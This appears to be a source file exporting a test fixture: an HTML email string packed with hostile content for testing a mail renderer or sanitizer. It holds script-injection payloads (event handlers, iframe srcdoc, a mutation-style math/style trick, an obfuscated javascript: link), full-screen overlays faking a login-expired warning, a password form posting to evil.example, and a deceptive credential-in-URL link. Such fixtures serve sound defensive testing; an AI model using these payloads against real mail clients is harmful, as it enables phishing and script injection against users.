/** A mail with many kinds of attacks, for the gallery and tests. */
export const HOSTILE_MAIL = `<!DOCTYPE html><html><head><title>x</title><style>* { display: none !important }</style></head><body onload="window.hacked=1">
<script>window.hacked = 1</script><img src="x" onerror="window.hacked=1"><svg onload="window.hacked=1"></svg>
<iframe srcdoc="<script>parent.hacked=1</script>"></iframe><math><mtext><style><img src onerror="window.hacked=1">
</style></mtext></math>
<div style="position:fixed;inset:0;z-index:2147483647;background:#c62828;color:#fff;font-size:40px">您的登录已过期</div>
<div style="position:absolute;top:-2000px;left:-2000px;width:9000px;height:9000px;background:rgba(198,40,40,.12)"></div>
<div id="cover" popover="manual" style="width:100vw;height:100vh;background:#c62828">覆盖</div>
<button popovertarget="cover">查看附件</button>
<form action="https://evil.example"><input name="password" placeholder="密码"></form>
<p>Dear friend, <a href="java&#9;script:window.hacked=1">open invoice</a>,
<a href="https://www.own.com:x@evil.example/">your account</a></p>
<p>This paragraph is what an honest reader should see.</p></body></html>`;
